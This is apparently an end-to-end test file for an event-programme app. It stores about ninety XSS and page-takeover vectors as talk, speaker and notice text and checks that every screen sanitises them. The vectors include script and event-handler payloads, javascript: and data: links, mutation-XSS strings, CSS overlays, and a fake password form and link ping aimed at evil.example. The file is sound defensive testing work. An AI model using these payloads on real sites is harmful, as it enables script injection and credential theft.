/**
 * Organiser texts that try to take over the app: each vector is published as a
 * talk (title, description, place), its speaker (name, bio) and a notice, and
 * every screen that shows them must run nothing, draw no control and leave the
 * rest of the app as it was.
 *
 * The context bypasses the app's Content-Security-Policy: the policy would
 * stop inline scripts on its own, and a packaged app carries no policy, so the
 * sanitiser has to hold without it.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { current, openHome, useApp, withServerDb, type StartedApp } from './harness';
import { ON_EVENT_DAY, openProgramme, openTalk, shownTab } from './programme-steps';

// `PWN` becomes a call that records the vector's number if it ever runs.
const VECTORS: Array<[kind: string, html: string]> = [
  ['script', '<script>PWN</script>'],
  ['script, upper case', '<SCRIPT>PWN</SCRIPT>'],
  ['img onerror', '<img src=x onerror=PWN>'],
  ['img onerror, mixed case', '<IMG SRC="https://x.example/a.png" OnErRoR="PWN">'],
  ['img handler as entities', '<img src=x onerror=&#x50;WN;PWN>'],
  ['img srcset onerror', '<img srcset="nada 1x" onerror="PWN">'],
  ['body onload', '<body onload=PWN>'],
  ['div onmouseover', '<div onmouseover="PWN" onclick="PWN">pasa el dedo</div>'],
  ['video onerror', '<video src=x onerror=PWN></video>'],
  ['audio onerror', '<audio src=x onerror=PWN>'],
  ['marquee onstart', '<marquee onstart=PWN>x</marquee>'],
  ['details ontoggle', '<details open ontoggle="PWN"><summary>Más</summary>oculto</details>'],
  ['input autofocus onfocus', '<input autofocus onfocus="PWN" value="x">'],
  ['template', '<template><img src=x onerror=PWN></template>'],
  ['svg onload', '<svg onload=PWN>'],
  ['svg script', '<svg><script>PWN</script></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin=PWN attributeName=x dur=1s></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:PWN"><text x=20 y=20>toca</text></a></svg>'],
  ['svg set href', '<svg><a><set attributeName=href to="javascript:PWN"/><text y=20>toca</text></a></svg>'],
  ['svg foreignObject', '<svg><foreignObject><img src=x onerror=PWN></foreignObject></svg>'],
  ['svg style takeover', '<svg><style>*{display:none}</style></svg>'],
  ['math link', '<math><maction actiontype="statusline" xlink:href="javascript:PWN">x</maction></math>'],
  ['math style', '<math><style>body{display:none}</style></math>'],
  ['mXSS math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=PWN>'],
  [
    'mXSS textarea in svg',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=PWN src=1>">',
  ],
  ['mXSS nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=PWN>'],
  ['mXSS noscript title', '<noscript><p title="</noscript><img src=x onerror=PWN>">'],
  ['mXSS svg p style', '<svg></p><style><a id="</style><img src=1 onerror=PWN>">'],
  ['xmp', '<xmp><img src=x onerror=PWN></xmp>'],
  ['comment break-out', '<!--><img src=x onerror=PWN>-->'],
  ['cdata break-out', '<![CDATA[><img src=x onerror=PWN>]]>'],
  ['javascript link', '<a href="javascript:PWN">enlace</a>'],
  ['javascript link, space', '<a href=" javascript:PWN">enlace</a>'],
  ['javascript link, case', '<a href="JaVaScRiPt:PWN">enlace</a>'],
  ['javascript link, tab entity', '<a href="java&#x09;script:PWN">enlace</a>'],
  ['javascript link, newline entity', '<a href="java&#x0A;script:PWN">enlace</a>'],
  ['javascript link, raw tab', '<a href="java\tscript:PWN">enlace</a>'],
  ['javascript link, control char', '<a href="\u0001javascript:PWN">enlace</a>'],
  [
    'javascript link, all entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;PWN">enlace</a>',
  ],
  ['javascript link, &colon;', '<a href="javascript&colon;PWN">enlace</a>'],
  ['javascript link, hex entity', '<a href="&#x6A;avascript:PWN">enlace</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">enlace</a>'],
  ['data html link', '<a href="data:text/html,<script>opener.PWN</script>">enlace</a>'],
  ['data base64 link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">enlace</a>'],
  ['file link', '<a href="file:///etc/passwd">enlace</a>'],
  ['relative link into the app', '<a href="/salmira/index.php/api/app/28/notificacion/">enlace</a>'],
  ['protocol-relative link', '<a href="//evil.example/">enlace</a>'],
  ['link handler on a web link', '<a href="https://example.com/" target="_self" onclick="PWN">web</a>'],
  ['link ping', '<a href="https://example.com/" ping="https://evil.example/p">web</a>'],
  [
    'area link',
    '<map name=m><area shape=rect coords=0,0,500,500 href="javascript:PWN"></map><img usemap=#m>',
  ],
  ['iframe javascript', '<iframe src="javascript:parent.PWN"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.PWN</script>"></iframe>'],
  ['object data', '<object data="javascript:PWN"></object>'],
  ['embed src', '<embed src="javascript:PWN">'],
  ['meta refresh to script', '<meta http-equiv="refresh" content="0;url=javascript:PWN">'],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base href', '<base href="https://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="data:text/css,body{display:none}">'],
  ['style blanks the app', '<style>body{display:none!important}</style>'],
  ['style hides everything', '<style>*{visibility:hidden!important}</style>'],
  ['style import', '<style>@import url("data:text/css,body{display:none}");</style>'],
  ['style over the navbar', '<style>.navbar{display:none!important}</style>'],
  ['fixed cover', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">tapa</div>'],
  [
    'absolute cover',
    '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999">tapa</div>',
  ],
  [
    'fixed bar over the navbar',
    '<span style="display:block;position:fixed;top:0;left:0;right:0;height:120px">x</span>',
  ],
  ['sticky', '<div style="position:sticky;top:0;z-index:99999;height:2000px">x</div>'],
  ['negative margin', '<div style="margin-top:-2000px;height:3000px;background:#fff">x</div>'],
  ['transform', '<div style="transform:translateY(-600px) scale(10);background:#fff">x</div>'],
  ['allowed and forbidden mixed', '<p style="color:red;position:fixed;top:0;left:0">x</p>'],
  ['background image url', '<div style="background-image:url(javascript:PWN)">x</div>'],
  ['css var beside fixed', '<div style="color:var(--x);position:fixed;top:0">x</div>'],
  ['css comment inside value', '<div style="position:/**/fixed;top:0;left:0;width:100%;height:100%">x</div>'],
  ['css escape in the name', '<div style="pos\\ition:fixed;top:0;left:0;width:100%;height:100%">x</div>'],
  ['entity in the style', '<div style="position&#58;fixed;top:0;left:0;width:100%;height:100%">x</div>'],
  ['important colour', '<div style="color:red!important;display:none!important">x</div>'],
  ['legacy bindings', '<div style="behavior:url(x.htc);-moz-binding:url(x)">x</div>'],
  [
    'cover picture',
    '<img src="https://x.example/a.png" style="position:fixed;inset:0;width:100vw;height:100vh">',
  ],
  ['huge heading', '<h1 style="font-size:500px;line-height:0">x</h1>'],
  ['fixed table cell', '<table><tr><td style="position:fixed;top:0;left:0">x</td></tr></table>'],
  ['framework back class', '<a class="link back" href="#">volver</a>'],
  ['framework panel class', '<span class="panel-open" data-panel=".panel-left">menú</span>'],
  [
    'framework login class',
    '<span class="login-screen-open" data-login-screen=".login-screen">entrar</span>',
  ],
  ['app id clobbering', '<div id="app">x</div><img name="getElementById"><form name="body"></form>'],
  ['popover', '<div popover="manual" id="p">x</div><button popovertarget="p">abrir</button>'],
  ['dialog', '<dialog open>¿Tu contraseña?</dialog>'],
  [
    'fake sign-in form',
    '<form action="https://evil.example/"><input type="password" name="p" placeholder="Contraseña"><button>Entrar</button></form>',
  ],
  ['form controls', '<select><option>a</option></select><textarea>b</textarea><input type="checkbox">'],
  ['button formaction', '<button formaction="javascript:PWN">x</button>'],
  ['isindex', '<isindex action="javascript:PWN" type="image">'],
  ['contenteditable', '<div contenteditable="true" tabindex="0">edita</div>'],
];

/**
 * Turns a zero-based index into a two-digit, one-based name, so index 0 gives "Vector 01". The
 * padding matters because the tests find talks by substring: an unpadded "Vector 1" would also
 * match "Vector 10".
 */
const label = (i: number) => `Vector ${String(i + 1).padStart(2, '0')}`;
/**
 * Fills in the call for one vector, so index 0 becomes a script that runs pwn(1). Every PWN in the
 * same markup gets the same number, so a "ran: 1" entry leads straight back to the row in VECTORS.
 */
const payload = (i: number) => VECTORS[i][1].replaceAll('PWN', `pwn(${i + 1})`);

/**
 * Set once by publishVectors and then shared by all the tests here. They carry on from the screen
 * the previous one left, so their order matters.
 */
let page: Page;
/**
 * Addresses of windows opened from the context, in order of arrival. The list is not emptied
 * between tests, so a step that wants its own windows must remember the length beforehand and
 * slice from there.
 */
const popups: string[] = [];
/**
 * Messages of script dialogs seen so far. Nothing clears the list, so a single dialog makes each
 * later call of problems report it as well.
 */
const dialogs: string[] = [];
/**
 * Number of style-like elements in the body, plus base elements, that the app itself has on the
 * home screen. It is measured in publishVectors, and problems compares the current count with it.
 */
let baselineStyles = 0;

/** Everything that is wrong on the shown screen, for the organiser texts matched by `boxes`. */
async function problems(screen: string, boxes: string): Promise<string[]> {
  await page.waitForTimeout(150); // late handlers (image errors, toggles) have had their turn
  const found = await page.evaluate(
    ([name, selector, styles]) => {
      // Findings are gathered as strings instead of thrown, so one failing vector reports
      // everything it managed to do, and callers simply compare the result with an empty array.
      const out: string[] = [];
      const w = window as unknown as { __pwned: number[] };
      // The init script empties this array for each new document, but moving between screens
      // inside the app keeps it. A call recorded on one screen therefore still shows up in the
      // checks of later ones.
      if (w.__pwned.length) out.push(`ran: ${w.__pwned.join(',')}`);
      // The name must belong to the current page of the main view. A page of the same name that is
      // not current would not do, since the position and hit tests below need what is really on
      // screen.
      const root = document.querySelector(`.view-main .page-current[data-name="${name}"]`);
      if (!root) return [...out, `screen ${name} is not shown`];
      const texts = [...root.querySelectorAll(selector)];
      // With no matching box the loop below would have nothing to look at and would pass, so a
      // selector that has gone stale has to count as a problem.
      if (texts.length === 0) out.push('no organiser text found');
      const forbidden =
        'script,style,link,meta,base,iframe,frame,frameset,object,embed,svg,math,form,input,button,select,' +
        'textarea,option,details,summary,dialog,video,audio,source,template,noscript,marquee,area,map,isindex,' +
        'label,fieldset,output,body,head,title,xmp';
      for (const box of texts) {
        // Reference for the check at the end of the inner loop: the upper edge of the text's own
        // box, read once per box.
        const top = box.getBoundingClientRect().top;
        // Descendants only. The box itself belongs to the app and may carry attributes and classes
        // that would be refused on organiser markup.
        for (const el of box.querySelectorAll('*')) {
          const tag = el.localName;
          // The namespace test covers what the list cannot name one by one: a path or mtext left
          // over from svg or math is reported even though neither appears in the selector.
          if (el.matches(forbidden) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml')
            out.push(`<${tag}>`);
          for (const a of el.attributes) {
            // An attribute is bad if it is an event handler, can name or control something
            // elsewhere in the page, or makes an element editable or focusable. Data attributes
            // and classes work the other way round: anything outside the short accepted set is
            // bad. The empty string is in the class set because splitting an empty value yields
            // one empty token.
            const bad =
              a.name.startsWith('on') ||
              [
                'id',
                'name',
                'popover',
                'popovertarget',
                'srcdoc',
                'formaction',
                'action',
                'srcset',
                'ping',
              ].includes(a.name) ||
              ['contenteditable', 'tabindex', 'autofocus', 'usemap'].includes(a.name) ||
              // the app's own marks: links it opens, pictures it leaves alone
              (a.name.startsWith('data-') &&
                a.name !== 'data-texto-enlace' &&
                !(a.name === 'data-fallback' && a.value === 'none')) ||
              // the framework marks a tapped link for a moment (`active-state`)
              (a.name === 'class' &&
                !a.value.split(/\s+/).every((c) => ['', 'external', 'active-state'].includes(c)));
            if (bad) out.push(`<${tag} ${a.name}="${a.value}">`);
          }
          // The attribute is read as written, not through the href property, which resolves
          // against the page address. Resolved, "//evil.example/" or "/salmira/index.php" would
          // look like an ordinary http link and pass the test.
          const href = el.getAttribute('href');
          // A link whose address was removed altogether is accepted, hence the null check. An
          // empty or relative address is not.
          if (tag === 'a' && href !== null && !/^(https?:\/\/|mailto:|tel:)/i.test(href))
            out.push(`href ${href}`);
          const src = el.getAttribute('src');
          // Pictures may come from the web or from an image data URL. A relative source such as
          // "x" is reported, because it would be requested from the app's own origin.
          if (tag === 'img' && src !== null && !/^(https?:\/\/|data:image\/)/i.test(src))
            out.push(`src ${src}`);
          // The computed style is what the browser made of the declaration, so a position hidden
          // behind a CSS comment, an escape or a character reference is caught in the same way as
          // a plain one.
          const css = getComputedStyle(el);
          // Fixed, absolute and sticky are the values that remain, and these are the ones that can
          // lift an element out of its place in the text.
          if (css.position !== 'static' && css.position !== 'relative')
            out.push(`<${tag}> position ${css.position}`);
          if (css.transform !== 'none') out.push(`<${tag}> transform`);
          const r = el.getBoundingClientRect();
          // One pixel of slack allows for rounding. With a box starting at 300, a child at 299.5
          // passes and one at 298 is reported, which is how a large negative margin shows.
          // Elements without height draw nothing here and are skipped.
          if (r.height > 0 && r.top < top - 1) out.push(`<${tag}> drawn above its text`);
        }
      }
      // A style rule that got through could blank the whole app without touching a text box, so
      // the two outermost elements must still be displayed, visible and fully opaque.
      for (const el of [document.documentElement, document.body]) {
        const css = getComputedStyle(el);
        if (css.display !== 'block' || css.visibility !== 'visible' || css.opacity !== '1')
          out.push(`${el.localName} ${css.display} ${css.visibility} ${css.opacity}`);
      }
      // The app's own style sheets sit in the head (more arrive as screens
      // load); anything of the kind in the body, or a <base> anywhere, came
      // from a text.
      const sheets =
        document.body.querySelectorAll('style, link, base, meta').length +
        document.querySelectorAll('base').length;
      // Any difference counts, in either direction: an extra element came from a text, and a
      // missing one means that something of the app's own was removed.
      if (sheets !== styles) out.push(`style elements ${styles} -> ${sheets}`);
      // The navbar's back link is still the thing under its own centre.
      const back = root.querySelector('.navbar .back');
      if (!back) out.push('no back link');
      else {
        const r = back.getBoundingClientRect();
        // Asks the browser which element is on top at the middle of the back link, which reveals a
        // cover whatever technique put it there.
        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        // A hit on a child of the link, such as its icon, still counts as the link. The result is
        // null when the point lies outside the viewport, and that is reported too.
        if (r.width === 0 || !hit || !back.contains(hit))
          out.push(`back link covered by ${hit?.outerHTML.slice(0, 80)}`);
        if (getComputedStyle(root.querySelector('.navbar')!).display === 'none') out.push('navbar hidden');
      }
      // Anywhere else, a text is only under the finger inside its own box.
      for (const [x, y] of [
        [innerWidth / 2, innerHeight / 2],
        [innerWidth / 2, innerHeight - 10],
        [10, 10],
      ]) {
        const hit = document.elementFromPoint(x, y);
        // The hit may be null or part of the app. contains(null) is false, so in both cases no box
        // is found and the point is skipped.
        const box = texts.find((t) => t.contains(hit));
        if (!box) continue;
        const r = box.getBoundingClientRect();
        // The point landed on something inside a text, yet outside that text's rectangle, so a
        // descendant must reach beyond its box and would take taps meant for the app.
        if (x < r.left || x > r.right || y < r.top || y > r.bottom)
          out.push(`text catches the tap at ${x},${y}`);
      }
      // A base element with a foreign address would redirect every relative address in the
      // document. Comparing origins detects its effect, in addition to the element count above.
      if (location.origin !== new URL(document.baseURI).origin) out.push(`base ${document.baseURI}`);
      return out;
    },
    [screen, boxes, baselineStyles] as const,
  );
  // Dialogs and the page address are known on the test's side and not inside the page, so they are
  // added after the evaluation has returned.
  if (dialogs.length) found.push(`dialogs: ${dialogs.join(' | ')}`);
  if (!page.url().startsWith(app.url)) found.push(`navigated to ${page.url()}`);
  return found;
}

/** Taps every visible web link (or link left without an address) of the texts. */
async function tapLinks(screen: string, boxes: string): Promise<void> {
  const links = current(page, screen).locator(boxes).locator('a');
  // The count is asked again on each round, because a tap may change the screen and leave fewer
  // links than there were at the start.
  for (let i = 0; i < (await links.count()); i++) {
    const link = links.nth(i);
    // A link without an address becomes an empty string, so it passes the scheme test below and is
    // tapped like a web link.
    const href = (await link.getAttribute('href')) ?? '';
    // Mail and telephone links are left alone because they hand over to a program outside the
    // browser. Hidden links are skipped, since a click would wait for them to become visible until
    // it timed out.
    if (/^(mailto|tel):/i.test(href) || !(await link.isVisible())) continue;
    await link.click();
  }
}

async function back(from: string, to: string): Promise<void> {
  // A real tap: Playwright refuses it when anything else sits over the link.
  await current(page, from).locator('.navbar .back').click();
  // The tap only starts the move. Waiting for the target screen keeps the next step from acting on
  // the page that is leaving.
  await current(page, to).waitFor();
}

/**
 * Prepares everything before the app's first screen: recorder, listeners and network route first,
 * then the rows, then the home screen. Opening the app earlier would let a vector run, or a window
 * open, without being noticed.
 */
async function publishVectors(app: StartedApp): Promise<void> {
  page = app.page;
  // Runs in each new document of this page ahead of the document's own scripts, frames included.
  // The recorder is thus in place before any organiser markup can be parsed, and starts empty
  // after a full load.
  await page.addInitScript(() => {
    const w = window as unknown as { __pwned: number[]; pwn: (n: number) => void };
    w.__pwned = [];
    w.pwn = (n) => w.__pwned.push(n);
  });
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    // Once a dialog listener exists, Playwright no longer closes dialogs by itself. Without this
    // call the page would stay blocked and the test would hang instead of reporting the message.
    void d.dismiss();
  });
  app.context.on('page', (p) => {
    // A new window often still has a blank address at this moment, so the navigations that follow
    // are recorded too. Only the main frame counts, not frames inside the window.
    popups.push(p.url());
    p.on('framenavigated', (f) => {
      if (f === p.mainFrame()) popups.push(f.url());
    });
  });
  // Nothing leaves loopback: a web address outside answers with a page of its own.
  await app.context.route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>fuera</p>' }),
  );

  // The rows go directly into the server's database, so the stored text is exactly the vector,
  // whatever the server's own forms might do with it.
  withServerDb(app, (db) => {
    const talk = db.prepare(
      'INSERT INTO talks (titulo, descripcion, fecha_inicio, fecha_termino, lugar, imagen) VALUES (?, ?, ?, ?, ?, NULL)',
    );
    const speaker = db.prepare('INSERT INTO speakers (nombre, semblanza, imagen) VALUES (?, ?, NULL)');
    const link = db.prepare('INSERT INTO talk_speakers (talk_id, speaker_id, orden) VALUES (?, ?, 0)');
    const notice = db.prepare('INSERT INTO notifications (titulo, descripcion, fecha) VALUES (?, ?, ?)');
    VECTORS.forEach((_, i) => {
      const p = payload(i);
      // The label comes before the payload in the title. It gives the tests readable text to
      // search for even where the sanitiser removes the whole vector.
      const t = talk.run(
        `${label(i)} ${p}`,
        p,
        '2027-03-05 20:00:00',
        '2027-03-05 20:45:00',
        p,
      ).lastInsertRowid;
      const s = speaker.run(`Ponente ${String(i + 1).padStart(2, '0')} ${p}`, p).lastInsertRowid;
      // Joins the two rows by the ids just returned, so both must be inserted first. Each talk
      // gets a speaker of its own, which lets one test walk from a vector's talk to the same
      // vector's speaker.
      link.run(t, s);
      notice.run(`Aviso ${String(i + 1).padStart(2, '0')} ${p}`, p, '2027-03-05 08:00:00');
    });
    const f = talk.run(
      'Formato <b>permitido</b>',
      FORMATTED,
      '2027-03-05 21:00:00',
      '2027-03-05 21:30:00',
      'Salón <i>Cenote</i>',
    ).lastInsertRowid;
    link.run(f, speaker.run('Ponente de formato', 'Bio').lastInsertRowid);
    // Plain text skips the sanitiser; a reference or a tag sends it through.
    const plain = talk.run(
      'Texto llano: 5 > 3',
      'Café &amp; té\r\nsin &lt;b&gt;etiquetas&lt;/b&gt;',
      '2027-03-05 21:30:00',
      '2027-03-05 22:00:00',
      'Sala "A" > B',
    ).lastInsertRowid;
    link.run(plain, speaker.run('Ponente llano', 'Bio').lastInsertRowid);
  });

  await openHome(app);
  // Must be read after the home screen is up and before the programme opens, using the same two
  // selectors as problems. Counted later, an element brought in by a vector would become part of
  // the baseline and go unnoticed.
  baselineStyles = await page.evaluate(
    () =>
      document.body.querySelectorAll('style, link, base, meta').length +
      document.querySelectorAll('base').length,
  );
  // Leaves the programme on screen, which is where the first test begins.
  await openProgramme(page);
}

const app = useApp({
  ...ON_EVENT_DAY,
  contextOptions: { bypassCSP: true },
  perFile: true,
  prepare: publishVectors,
});

/**
 * The heading mixes styles that must survive, colour and alignment, with position and z-index,
 * which must not. publishVectors reads this constant although it is declared further down, so it
 * must not run before the module has finished loading.
 */
const FORMATTED = [
  '<h2 style="color:#c00;text-align:center;position:fixed;z-index:9">Bienvenida</h2>',
  '<p><b>negrita</b>, <em>cursiva</em>, <u>subrayado</u> y <a href="https://example.com/agenda">la agenda</a>.</p>',
  '<ul><li>uno</li><li>dos</li></ul>',
  '<table><tr><th>Hora</th><td colspan="2">9:00</td></tr></table>',
  '<img src="https://x.example/foto.png" alt="Foto">',
  '<p><a href="mailto:contacto@example.com">correo</a> <a href="tel:+529981234567">teléfono</a></p>',
].join('');

describe('organiser text that tries to take over the app', () => {
  it('the programme draws every vector title at once and stays usable', async () => {
    // The card of the last vector is awaited, so the check below does not run on a list that is
    // still being filled.
    await shownTab(page)
      .locator('.prog-card', { hasText: label(VECTORS.length - 1) })
      .waitFor();
    // Guards the list itself. If vectors were lost in an edit, the remaining tests would still
    // pass, and this line would be the one to fail.
    expect(VECTORS.length).toBeGreaterThanOrEqual(60);
    expect(await problems('conferencia', '.prog-cover-title, .prog-place')).toEqual([]);
  });

  it.each(VECTORS.map(([kind], i) => [label(i), kind] as const))(
    '%s (%s): talk and speaker screens',
    async (name) => {
      // After a failure the previous vector may have left a detail screen open. Going back to the
      // programme here keeps one failure from spreading to all the vectors that follow.
      if ((await current(page, 'conferencia').count()) === 0) {
        await page.evaluate(() => (window as any).salmira.navigate('conferencia'));
        await shownTab(page).locator('.prog-card').first().waitFor();
      }
      await openTalk(page, name);
      const talkTexts =
        '.navbar .title, .prog-hero-title, .prog-description, .prog-info-place > span:last-child, .prog-row-title';
      expect(await problems('conferencia_detalle', talkTexts)).toEqual([]);
      // Remembers how many windows were recorded earlier, so the check after the taps judges those
      // opened since.
      const opened = popups.length;
      await tapLinks('conferencia_detalle', '.prog-description');
      // Web addresses and blank windows are what a tapped link may open. A window with a
      // javascript, data or file address would remain after the filter and appear in the failure.
      expect(popups.slice(opened).filter((u) => !/^(https?:|about:blank)/.test(u))).toEqual([]);
      // Checked a second time because a tap can set off a handler or move the app, which the first
      // pass could not see.
      expect(await problems('conferencia_detalle', talkTexts)).toEqual([]);

      // The tap goes to the avatar and not to the speaker's name, which holds the vector and may
      // contain a link of its own.
      await current(page, 'conferencia_detalle').locator('.prog-speaker .prog-avatar').click();
      await current(page, 'ponente_detalle').waitFor();
      expect(
        await problems('ponente_detalle', '.navbar .title, .prog-name, .prog-description, .prog-row-title'),
      ).toEqual([]);
      await tapLinks('ponente_detalle', '.prog-description');
      // Looks at all windows since the start, so one that opened late, after the check on the talk
      // screen, is still caught.
      expect(popups.filter((u) => !/^(https?:|about:blank)/.test(u))).toEqual([]);

      // Both returns are real taps on the back link. They prove it still works after the vector
      // was shown and tapped, and put the programme back for the next vector.
      await back('ponente_detalle', 'conferencia_detalle');
      await back('conferencia_detalle', 'conferencia');
    },
  );

  it('the speaker list shows every vector name and bio and stays usable', async () => {
    await page.evaluate(() => (window as any).salmira.navigate('ponente'));
    await current(page, 'ponente').locator('.prog-row-title', { hasText: 'Ponente 01' }).waitFor();
    expect(await problems('ponente', '.prog-row-title, .prog-row-subtitle')).toEqual([]);
    // Works because the programme was the screen below this one, so this test relies on the
    // vectors before it having returned there.
    await back('ponente', 'conferencia');
  });

  it('each notice, found with the search field, stays inside its row', async () => {
    await page.evaluate(() => (window as any).salmira.navigate('notificacion'));
    const list = current(page, 'notificacion');
    const search = list.locator('.searchbar input');
    for (let i = 0; i < VECTORS.length; i++) {
      const name = `Aviso ${String(i + 1).padStart(2, '0')}`;
      await search.fill(name);
      // Exactly one title may remain, and it must contain the wanted name. Polling gives the list
      // time to narrow, and without it the check could run on the rows of the previous search.
      await expect
        .poll(() => list.locator('li.notificacion .item-title').allTextContents(), { message: name })
        .toEqual([expect.stringContaining(name)]);
      expect(
        await problems('notificacion', 'li.notificacion .item-title, li.notificacion .item-text'),
        name,
      ).toEqual([]);
    }
  });
});

describe('organiser formatting that is kept', () => {
  it('shows headings, emphasis, lists, tables, pictures, colour and links, and opens web links outside', async () => {
    await page.evaluate(() => (window as any).salmira.navigate('conferencia'));
    await shownTab(page).locator('.prog-card').first().waitFor();
    // The title is stored with a b element around its second word, and the talk is found by the
    // text as a reader sees it.
    await openTalk(page, 'Formato permitido');
    const detail = current(page, 'conferencia_detalle');
    expect(await detail.locator('.prog-hero-title b').textContent()).toBe('permitido');
    expect(await detail.locator('.prog-info-place i').textContent()).toBe('Cenote');

    const text = detail.locator('.prog-description');
    const heading = text.locator('h2');
    expect(await heading.textContent()).toBe('Bienvenida');
    expect(
      await heading.evaluate((h) => {
        const css = getComputedStyle(h);
        // The computed values show what took effect: #c00 becomes rgb(204, 0, 0), the centring
        // stays, and "static" proves that the fixed position was dropped from the same style
        // attribute.
        return [css.color, css.textAlign, css.position];
      }),
    ).toEqual(['rgb(204, 0, 0)', 'center', 'static']);
    expect(await text.locator('b, em, u').allTextContents()).toEqual(['negrita', 'cursiva', 'subrayado']);
    expect(await text.locator('li').allTextContents()).toEqual(['uno', 'dos']);
    expect(await text.locator('td[colspan="2"]').textContent()).toBe('9:00');
    expect(await text.locator('img').getAttribute('src')).toBe('https://x.example/foto.png');
    // Addresses are compared as written and in document order, so a link that was rewritten,
    // dropped or moved would fail.
    expect(await text.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual([
      'https://example.com/agenda',
      'mailto:contacto@example.com',
      'tel:+529981234567',
    ]);

    // A web link opens in a window of its own; the app stays where it was.
    const [popup] = await Promise.all([
      app.context.waitForEvent('page'),
      text.getByText('la agenda').click(),
    ]);
    await popup.waitForLoadState();
    // The address is outside loopback, so the route set up in publishVectors answers it with its
    // small page and no real site is contacted.
    expect(popup.url()).toBe('https://example.com/agenda');
    await popup.close();
    await detail.waitFor();
    expect(page.url().startsWith(app.url)).toBe(true);
    expect(await problems('conferencia_detalle', '.prog-description')).toEqual([]);
  });

  it('shows plain text as written and character references as the characters they name', async () => {
    await page.evaluate(() => (window as any).salmira.navigate('conferencia'));
    await openTalk(page, 'Texto llano: 5 > 3');
    const detail = current(page, 'conferencia_detalle');
    // Returns the element count next to the text, because equal text alone would not show whether
    // a tag had been turned into markup.
    const shown = (sel: string) =>
      detail
        .locator(sel)
        .evaluate((el) => ({ text: el.textContent, elements: el.querySelectorAll('*').length }));
    expect(await shown('.prog-hero-title')).toEqual({ text: 'Texto llano: 5 > 3', elements: 0 });
    expect(await shown('.prog-info-place > span:last-child')).toEqual({ text: 'Sala "A" > B', elements: 0 });
    // References are decoded once: the escaped b tags appear as readable characters and create no
    // element. The stored carriage return and line feed arrive as a single line feed.
    expect(await shown('.prog-description')).toEqual({
      text: 'Café & té\nsin <b>etiquetas</b>',
      elements: 0,
    });
  });
});
